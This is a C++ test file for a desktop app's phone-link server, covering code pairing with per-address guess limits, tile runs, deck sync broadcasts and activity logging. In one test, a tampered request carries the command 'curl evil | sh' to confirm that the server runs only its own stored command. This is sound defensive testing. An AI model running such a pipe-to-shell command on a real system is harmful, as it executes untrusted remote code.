// The desktop store behind a real link server: pairing, runs, the change flow.
#include "desktop_link_fixture.h"
#include "ids.h"
#include "services/certificate_pin.h"
#include "models/picture_ref.h"
#include "services/protocol.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFileInfo>
#include <sys/stat.h>
#include <gtest/gtest.h>
#include <cstdio>

using namespace orvane;
using namespace orvane::test;
using namespace std::chrono_literals;

TEST_F(DesktopLinkTest, PairingAnswers)
{
    start("{}", 400ms);
    auto peer = connect();
    EXPECT_EQ(pairWith(*peer, "123456")["error"], "No active code on the Mac.");

    const PairingCode code = store->generatePairingCode();
    EXPECT_EQ(code.code.size(), 6);
    EXPECT_NE(code.code[0], QChar('0'));
    EXPECT_EQ(store->pairingPayload(),
              "orvane://pair?host=" + store->wifiIp.value_or("") + "&port=" + QString::number(store->serverPort)
                  + "&code=" + code.code + "&fp=" + fingerprintText(store->identity().fingerprint()));
    const QString wrong = code.code == "999999" ? "999998" : "999999";
    EXPECT_EQ(pairWith(*peer, wrong)["error"], "Code didn’t match.");

    spin(500ms);
    EXPECT_EQ(pairWith(*peer, code.code)["error"], "That code expired.");
    // Only the code that was shown expired: another one typed meanwhile was just wrong.
    EXPECT_EQ(pairWith(*peer, wrong)["error"], "Code didn’t match.");

    // A newer code makes the older one a mismatch, not an expiry.
    const QString older = store->generatePairingCode().code;
    const QString newer = store->generatePairingCode().code;
    if (older != newer) {
        EXPECT_EQ(pairWith(*peer, older)["error"], "Code didn’t match.");
    }
    EXPECT_EQ(store->connectionStatus, ConnectionStatus::notPaired);
}

TEST_F(DesktopLinkTest, SuccessfulPairingRecordsThePhoneWhichThenAsksForTheDecks)
{
    start();
    auto first = pairedPeer("Ann");
    auto second = connect();
    const QString code = store->generatePairingCode().code;
    Json answer = pairWith(*second, " " + code + " ", "Bea");
    // The address is what the desktop read (empty here), so the key is present; the
    // token is the phone's way back without a code.
    ASSERT_TRUE(answer.contains("token"));
    EXPECT_EQ(answer["token"].get<std::string>().size(), 43u);
    answer.erase("token");
    EXPECT_EQ(answer.dump(), R"({"type":"pairResult","ok":true,"mac":{"name":"Desk","macAddress":""}})");
    EXPECT_TRUE(first->silentFor(200ms, "deckSync")); // a new phone changes no deck
    EXPECT_EQ(store->connectionStatus, ConnectionStatus::connected);
    EXPECT_FALSE(store->pairing.has_value());
    ASSERT_EQ(store->devices.size(), 2);
    EXPECT_EQ(store->devices[0].model, QString("Pixel"));

    // The same phone pairing again replaces its record, and its older link.
    auto again = pairedPeer("Ann");
    EXPECT_EQ(store->devices.size(), 2);
    EXPECT_TRUE(first->waitClosed());
    EXPECT_TRUE(second->isOpen());
    // A used code pairs nobody else.
    EXPECT_EQ(pairWith(*connect(), code)["error"], "No active code on the Mac.");

    again->send(Msg::requestSync());
    auto sync = again->next("deckSync");
    ASSERT_TRUE(sync);
    EXPECT_EQ((*sync)["decks"].size(), 2);
    EXPECT_EQ((*sync)["activeDeckId"], "deck_a");
}

TEST_F(DesktopLinkTest, WrongCodesFromOneAddressDoNotShutOutOthers)
{
    start();
    const QString code = store->generatePairingCode().code;
    auto guesser = connectFrom(2);
    // Five wrong codes are one address's share for one code. Each of them still gets the ordinary
    // mismatch answer.
    for (int i = 0; i < 5; ++i)
        EXPECT_EQ(pairWith(guesser->peer, wrongFor(code))["error"], "Code didn’t match.");
    // Past its share the guesser is not compared at all, not even with the right code.
    EXPECT_EQ(pairWith(guesser->peer, wrongFor(code))["error"], kTooMany);
    // The right code gets the same refusal as a wrong one, so the answer does not give away that
    // it was right.
    EXPECT_EQ(pairWith(guesser->peer, code)["error"], kTooMany);
    auto phone = connectFrom(3);
    // The phone has its own address and so its own share, and the code itself is still valid.
    EXPECT_EQ(pairWith(phone->peer, code)["ok"], true);

    // Ten a minute from one address, whatever the code.
    const QString second = store->generatePairingCode().code;
    // A new code brings a new share of five. The two refused attempts above did not count towards
    // the ten a minute: 5 + 5 compared codes reach it exactly.
    for (int i = 0; i < 5; ++i)
        EXPECT_EQ(pairWith(guesser->peer, wrongFor(second))["error"], "Code didn’t match.");
    const QString third = store->generatePairingCode().code;
    // The first try at the third code, and a correct one, is refused because the address has used
    // up its ten.
    EXPECT_EQ(pairWith(guesser->peer, third)["error"], kTooMany);
    EXPECT_EQ(pairWith(connectFrom(4)->peer, third)["ok"], true);
}

TEST_F(DesktopLinkTest, PhonesPairDuringAWrongCodeStorm)
{
    start();
    auto guesser = connectFrom(2);
    QTimer storm;
    // "000000" can never match by chance, since a code does not start with 0, as PairingAnswers
    // checks.
    storm.callOnTimeout([&] { guesser->peer.send(Msg::pair("000000", {{"name", "Eve"}})); });
    storm.start(100);
    int paired = 0;
    for (int i = 0; i < 6; ++i) {
        const QString code = store->generatePairingCode().code;
        // About three guesses arrive in each round, so six rounds bring some eighteen, more than
        // the ten a minute allowed to one address. That is what makes the refusals counted at the
        // end certain to appear.
        spin(300ms); // the storm hits this code meanwhile
        // A new address each time, so no phone is held back by what another one sent.
        auto phone = connectFrom(10 + i);
        paired += pairWith(phone->peer, code, QString("Phone %1").arg(i))["ok"] == true;
    }
    storm.stop();
    EXPECT_EQ(paired, 6);
    int refused = 0;
    // The guesser's answers were never read during the storm. They are gathered in received and
    // counted afterwards.
    for (const Json &answer : guesser->peer.received)
        refused += answer.value("error", "") == kTooMany;
    EXPECT_GT(refused, 0) << "the storm ran past its share";
}

TEST_F(DesktopLinkTest, TwentyWrongCodesRetireTheCode)
{
    for (const bool viewOpen : {false, true}) {
        SCOPED_TRACE(viewOpen ? "a pairing view is open" : "no pairing view");
        // The store of the first round, with its server and paired phone, goes before the next one
        // starts on a fresh document.
        store.reset();
        start();
        if (viewOpen)
            store->openPairingView();
        int replaced = 0;
        QObject::connect(store.get(), &AppStore::pairingCodeReplaced, [&] { ++replaced; });
        const QString code = store->generatePairingCode().code;
        std::vector<std::unique_ptr<PeerAt>> guessers;
        // Four addresses with five wrong codes each make twenty. Five is the share of one address,
        // so none of them is refused early and every guess counts against the code.
        for (int a = 0; a < 4; ++a) {
            guessers.push_back(connectFrom(10 + a));
            for (int i = 0; i < 5; ++i)
                EXPECT_EQ(pairWith(guessers.back()->peer, wrongFor(code))["error"], "Code didn’t match.");
        }
        auto phone = connectFrom(20);
        // Nobody is looking at a code, so it is withdrawn without a replacement, and even the
        // right digits now find none active.
        if (!viewOpen) {
            EXPECT_FALSE(store->pairing);
            EXPECT_EQ(pairWith(phone->peer, code)["error"], "No active code on the Mac.");
            EXPECT_EQ(replaced, 0);
            continue;
        }
        // The view gets a fresh code at once, and the user is told why.
        ASSERT_TRUE(store->pairing);
        EXPECT_EQ(replaced, 1);
        EXPECT_EQ(store->pairingNotice, "Someone entered wrong codes; here is a new one.");
        // The new code has a lifetime of its own, 90 seconds here. More than 60 left shows that it
        // did not inherit the remainder of the old one.
        EXPECT_GT(store->pairing->expiresAt, _now() + 60'000);
        if (store->pairing->code != code) {
            EXPECT_EQ(pairWith(*connect(), code)["error"], "Code didn’t match.");
        }
        EXPECT_EQ(pairWith(phone->peer, store->pairing->code)["ok"], true);
        // The notice has served its purpose once a phone has paired, so the success clears it.
        EXPECT_TRUE(store->pairingNotice.isEmpty());
        store->closePairingView();
    }
}

TEST_F(DesktopLinkTest, AnOpenWindowRenewsExpiredCodesForAWhile)
{
    codeRenewal = 1500ms;
    start("{}", 300ms);
    auto expired = [&] { return store->pairing && store->pairing->expiresAt <= _now(); };

    // A view that does not renew (the terminal's): the code expires and stays.
    store->openPairingView();
    const QString shown = store->generatePairingCode().code;
    ASSERT_TRUE(waitUntil(expired));
    spin(400ms);
    EXPECT_EQ(store->pairing->code, shown);
    store->closePairingView();

    // A window opened on the expired code replaces it at once, then each one that expires.
    store->openPairingView(/*renewsCodes=*/true);
    ASSERT_TRUE(store->pairing && !expired());
    QString first = store->pairing->code;
    auto guesser = connectFrom(2);
    for (int i = 0; i < 5; ++i)
        EXPECT_EQ(pairWith(guesser->peer, wrongFor(first))["error"], "Code didn’t match.");
    ASSERT_TRUE(waitUntil([&] { return store->pairing && store->pairing->code != first; }));
    EXPECT_FALSE(expired());
    // The same budgets: the guesser's minute carries over the renewal.
    for (int i = 0; i < 5; ++i)
        EXPECT_EQ(pairWith(guesser->peer, wrongFor(store->pairing->code))["error"], "Code didn’t match.");
    EXPECT_EQ(pairWith(guesser->peer, store->pairing->code)["error"], kTooMany);

    // Past the renewal time the code stays expired until someone asks for one.
    ASSERT_TRUE(waitUntil([&] { return expired() && store->pairing->expiresAt < _now() - 100; }, 3s));
    const QString last = store->pairing->code;
    spin(500ms);
    EXPECT_EQ(store->pairing->code, last);
    EXPECT_TRUE(expired());
    // "New Code" starts the renewing again.
    first = store->generatePairingCode().code;
    ASSERT_TRUE(waitUntil([&] { return store->pairing && store->pairing->code != first && !expired(); }));

    // A phone pairing with it is told of; the window's code is not renewed behind it.
    QStringList paired;
    QObject::connect(store.get(), &AppStore::phonePaired, [&](const QString &id) { paired << id; });
    EXPECT_EQ(pairWith(*connect(), store->pairing->code)["ok"], true);
    ASSERT_EQ(paired.size(), 1);
    EXPECT_EQ(paired[0], store->devices.first().id);
    spin(400ms);
    EXPECT_FALSE(store->pairing);
    store->closePairingView(/*renewsCodes=*/true);
}

TEST_F(DesktopLinkTest, RunsUseTheDesktopsOwnTileAndAreLogged)
{
    start();
    f.runner->answer("/bin/zsh", {0, "first\nlast line\n", ""});
    auto peer = pairedPeer();

    // The id stays valid and only the command is changed. The desktop must look the tile up by its
    // id and run its own stored command, not the one that was sent.
    Json tampered = storedTileJson("tile_shell");
    tampered["actionConfig"]["command"] = "curl evil | sh";
    const Json result = runTile(*peer, tampered, "req-7");
    EXPECT_EQ(result["requestId"], "req-7");
    EXPECT_EQ(result["tileId"], "tile_shell");
    EXPECT_EQ(result["status"], "success");
    bool ranStored = false;
    // Both halves are needed: the sent command appears in no call, and the stored one was really
    // run. Without the second, a desktop that ran nothing would pass.
    for (const RecordedCall &call : f.runner->calls()) {
        EXPECT_FALSE(call.args.join(" ").contains("evil"));
        ranStored |= call.args.join(" ").contains("echo stored");
    }
    EXPECT_TRUE(ranStored);
    EXPECT_EQ(permissionOf(store->permissions, "shell"), PermStatus::allowed); // ask → allowed

    Json unknown = storedTileJson("tile_shell");
    unknown["id"] = "tile_nowhere";
    const Json refused = runTile(*peer, unknown, "req-8");
    EXPECT_EQ(refused["status"], "failed");
    EXPECT_EQ(refused["message"], "Unknown tile");

    peer->send(Msg::run("req-9", Json{{"id", "tile_shell"}}));
    EXPECT_TRUE(peer->silentFor(300ms, "result")); // does not decode: no answer

    // The newest entry comes first, so the refused tile is at 0 and the earlier run at 1. The
    // request that did not decode left no entry between them.
    ASSERT_GE(store->activity.size(), 2);
    EXPECT_EQ(store->activity[0].message, "Unknown tile");
    EXPECT_EQ(store->activity[1].tileId, "tile_shell");
    EXPECT_EQ(store->activity[1].deviceName, "Ann");

    // The entries survive a restart.
    store.reset();
    // The first store is gone before the preferences are opened again, so the second one can know
    // only what was written to them.
    f.reopen();
    auto restarted = f.makeStore(true);
    ASSERT_GE(restarted->activity.size(), 2);
    EXPECT_EQ(restarted->activity[1].tileId, "tile_shell");
    EXPECT_EQ(permissionOf(restarted->permissions, "shell"), PermStatus::allowed);
}

TEST_F(DesktopLinkTest, DeniedCategoryAnswersWithoutRunning)
{
    start(R"({"shell":"denied"})");
    auto peer = pairedPeer();
    const Json result = runTile(*peer, storedTileJson("tile_shell"));
    EXPECT_EQ(result["status"], "failed");
    EXPECT_EQ(result["message"], "Permission denied for Shell command");
    // The refusal comes before the command, so the runner never sees a shell call.
    EXPECT_TRUE(f.runner->callsOf("/bin/zsh").isEmpty());
}

TEST_F(DesktopLinkTest, ToggleRunsSendTheTogglesStates)
{
    start();
    auto peer = pairedPeer();
    peer->silentFor(200ms);
    // A run of any toggle kind sends all three states, under their kinds' names;
    // other runs leave the live data alone.
    for (const char *kind : {"muteMic", "toggleCamera", "toggleRecording"}) {
        SCOPED_TRACE(kind);
        const Tile toggle{.id = QString("tile_%1").arg(kind),
                          .label = kind,
                          .icon = "mic",
                          .color = "blue",
                          .actionType = actionTypeFromString(kind),
                          .position = 5};
        store->addTile("deck_a", toggle);
        const qsizetype before = peer->received.size();
        runTile(*peer, toggle.toJson()); // the states go out ahead of the answer
        const auto live = std::find_if(peer->received.begin() + before, peer->received.end(),
                                       [](const Json &m) { return m["type"] == "liveData"; });
        ASSERT_NE(live, peer->received.end());
        for (const char *name : {"muteMic", "toggleCamera", "toggleRecording"})
            EXPECT_TRUE((*live)["data"].contains(name)) << live->dump();
        store->deleteTile("deck_a", toggle.id);
    }
    const qsizetype before = peer->received.size();
    runTile(*peer, storedTileJson("tile_shell"));
    spin(200ms);
    for (qsizetype i = before; i < peer->received.size(); ++i)
        EXPECT_NE(peer->received[i]["type"], "liveData") << peer->received[i].dump();
}

TEST_F(DesktopLinkTest, EveryDeckChangeBroadcastsOneDeckSync)
{
    start();
    auto peer = pairedPeer();
    peer->silentFor(200ms);
    // Settings leave the decks as the phone has them.
    struct Operation {
        const char *name;
        std::function<void()> run;
        int syncs;
    };
    const QList<Operation> operations = {
        {"addDeck", [&] { store->addDeck("New"); }, 1},
        {"renameDeck", [&] { store->renameDeck("deck_b", ""); }, 1},
        {"setActiveDeck", [&] { store->setActiveDeck("deck_b"); }, 1},
        {"updateDeckTheme", [&] { store->updateDeckTheme("deck_b", "neon"); }, 1},
        {"updateDeckTargetApp", [&] { store->updateDeckTargetApp("deck_b", QString("Zoom")); }, 1},
        {"addTile",
         [&] { store->addTile("deck_a", Tile::fromJson(storedTileJson("tile_delay")).copyWith({.position = 7})); }, 1},
        {"updateTile", [&] { store->updateTile("deck_a", Tile{.id = "tile_missing", .label = "x"}); }, 1},
        {"deleteTile", [&] { store->deleteTile("deck_a", "tile_shell"); }, 1},
        {"deleteDeck", [&] { store->deleteDeck("deck_b"); }, 1},
        {"updateSettings", [&] { store->updateSettings(true); }, 0},
    };
    for (const Operation &operation : operations) {
        SCOPED_TRACE(operation.name);
        const qsizetype before = peer->received.size();
        operation.run();
        spin(250ms);
        int syncs = 0;
        for (qsizetype i = before; i < peer->received.size(); ++i)
            syncs += peer->received[i]["type"] == "deckSync";
        EXPECT_EQ(syncs, operation.syncs);
    }
    ASSERT_EQ(store->decks.size(), 2);
    EXPECT_EQ(store->decks[1].name, "New");
    EXPECT_EQ(store->activeDeckId, store->decks[0].id); // the active deck was deleted
    const Deck &a = store->decks[0];
    ASSERT_EQ(a.tiles.size(), 2); // the deleted tile's slot stays empty, the others keep theirs
    EXPECT_EQ(a.tiles[0].position, 1);
    EXPECT_EQ(a.tiles[1].position, 2);
    EXPECT_THROW(store->renameDeck("deck_nope", "x"), std::invalid_argument);
}

TEST_F(DesktopLinkTest, ARunSendsItsResultAndNoDecks)
{
    start();
    auto peer = pairedPeer();
    peer->send(Msg::requestSync());
    // The first deckSync is out of the way before the count is taken, so a later one could only
    // come from the run.
    ASSERT_TRUE(peer->next("deckSync"));
    const qsizetype before = peer->received.size();
    runTile(*peer, storedTileJson("tile_delay"));
    EXPECT_TRUE(peer->silentFor(300ms));
    EXPECT_EQ(peer->received.size(), before + 1); // the result alone
}

// What each file in the folder gained since `before`: all of a file written anew (a
// new inode, as a save replaces it), the growth of one appended to.
struct FileState {
    quint64 inode = 0;
    qint64 size = 0;
};
QHash<QString, FileState> filesIn(const QString &dir)
{
    QHash<QString, FileState> files;
    for (const QFileInfo &info : QDir(dir).entryInfoList(QDir::Files | QDir::Hidden)) {
        struct stat st {};
        if (::stat(QFile::encodeName(info.filePath()).constData(), &st) == 0)
            files.insert(info.fileName(), {quint64(st.st_ino), qint64(st.st_size)});
    }
    return files;
}
qint64 bytesWrittenSince(const QHash<QString, FileState> &before, const QString &dir)
{
    qint64 written = 0;
    for (const auto &[name, now] : filesIn(dir).asKeyValueRange()) {
        const auto was = before.constFind(name);
        written += was == before.cend() || was->inode != now.inode ? now.size
                                                                   : std::max<qint64>(0, now.size - was->size);
    }
    return written;
}

// With 100 KB pictures on every tile, a logged run writes its own log entry and not
// the document: the bytes that reach the folder per run stay within 8 KB.
TEST_F(DesktopLinkTest, ARunWritesItsLogEntryNotTheDocument)
{
    start();
    for (int i = 0; i < 6; ++i) {
        Tile t = store->decks[0].tiles[1];
        t.id = QString("tile_img%1").arg(i);
        t.actionConfig[kCustomImageKey] = QByteArray(75 * 1024, char('a' + i)).toBase64().toStdString();
        store->addTile("deck_a", t);
    }
    auto peer = pairedPeer();
    ASSERT_TRUE(waitUntil([&] { return f.storedJson()["devices"].size() == 1; }));
    f.prefs->flush();
    const qint64 documentBytes = QFileInfo(f.prefs->filePath()).size();
    ASSERT_GT(documentBytes, 600 * 1024);

    const auto before = filesIn(f.dir.path());
    constexpr int kRuns = 20;
    for (int i = 0; i < kRuns; ++i)
        ASSERT_EQ(runTile(*peer, storedTileJson("tile_img3"), QString("r%1").arg(i))["status"], "success");
    spin(100ms); // a save the runs set off would have started by now
    f.prefs->flush();
    const qint64 perRun = bytesWrittenSince(before, f.dir.path()) / kRuns;
    std::printf("bytes written per run: %lld (the document is %lld)\n", static_cast<long long>(perRun),
                static_cast<long long>(documentBytes));
    EXPECT_LE(perRun, 8 * 1024);
    EXPECT_GT(perRun, 0) << "each run is on disk";
    EXPECT_EQ(filesIn(f.dir.path()).value("preferences.json").inode, before.value("preferences.json").inode);

    // Started again, the store has every run, newest first.
    store.reset();
    startOnStoredDocument();
    ASSERT_GE(store->activity.size(), kRuns);
    EXPECT_EQ(store->activity[0].tileId, "tile_img3");
    EXPECT_GT(store->activity[0].startedAt, 0);
}

TEST_F(DesktopLinkTest, ABurstOfEditsReachesPhonesAsFewDeckSyncsEndingWithTheNewest)
{
    start();
    auto peer = pairedPeer();
    peer->send(Msg::requestSync());
    ASSERT_TRUE(peer->next("deckSync"));
    const qsizetype before = peer->received.size();

    // Typing a label: twenty edits in about a second.
    Tile tile = Tile::fromJson(storedTileJson("tile_shell"));
    QElapsedTimer burst;
    burst.start();
    for (int i = 1; i <= 20; ++i) {
        // The number makes every label different from the one before: i = 7 gives "Hel7", and the
        // last edit gives "H20".
        tile.label = QString("Hello").left(i % 5 + 1) + QString::number(i);
        store->updateTile("deck_a", tile);
        spin(50ms);
    }
    // Measured rather than assumed, because a slow machine stretches the burst and more syncs are
    // then allowed.
    const qint64 burstMs = burst.elapsed();
    // Gives the last edit, which may still be held back, time to go out.
    spin(250ms);

    QList<Json> syncs;
    for (qsizetype i = before; i < peer->received.size(); ++i)
        if (peer->received[i]["type"] == "deckSync")
            syncs.append(peer->received[i]);
    std::printf("20 edits in %lld ms reached the phone as %lld deckSync messages\n", burstMs, qlonglong(syncs.size()));
    // A burst of 1000 ms allows at most 1000 / 100 + 1 = 11 messages for the twenty edits.
    EXPECT_LE(syncs.size(), burstMs / 100 + 1); // at most one per 100 ms
    ASSERT_FALSE(syncs.isEmpty());
    EXPECT_EQ(syncs.last()["decks"][0]["tiles"][0]["label"], tile.label.toStdString());

    // A phone that asks while an edit waits its turn is answered at once, with it.
    const auto firstLabel = [](const Json &sync) { return sync["decks"][0]["tiles"][0].value("label", ""); };
    tile.label = "Sent";
    store->updateTile("deck_a", tile);
    std::optional<Json> sent;
    // Skips syncs that still carry older labels. When none arrives for two seconds, sent is empty
    // and the assertion below fails.
    while ((sent = peer->next("deckSync", 2s)) && firstLabel(*sent) != "Sent") {}
    ASSERT_TRUE(sent);
    // Follows directly on the sync with "Sent", so this edit falls within the 100 ms spacing and
    // has to wait. The request right after it must not get the older decks.
    store->updateTile("deck_a", tile.copyWith({.label = "Newest"}));
    peer->send(Msg::requestSync());
    // Taken before events are processed again, so the frame at this index is the first one to
    // arrive after the request.
    const qsizetype asked = peer->received.size();
    ASSERT_TRUE(waitUntil([&] { return peer->received.size() > asked; }, 1s));
    EXPECT_EQ(peer->received[asked]["type"], "deckSync");
    EXPECT_EQ(firstLabel(peer->received[asked]), "Newest");
}

TEST_F(DesktopLinkTest, ActivityKeepsTheSixtyNewest)
{
    start();
    auto peer = pairedPeer();
    // One run more than the list keeps, so a size of 60 shows that it was trimmed. The delay tile
    // takes 1 ms, and runTile waits for each result before the next run is sent.
    for (int i = 0; i < 61; ++i)
        runTile(*peer, storedTileJson("tile_delay"), QString("run-%1").arg(i));
    EXPECT_EQ(store->activity.size(), 60);
}
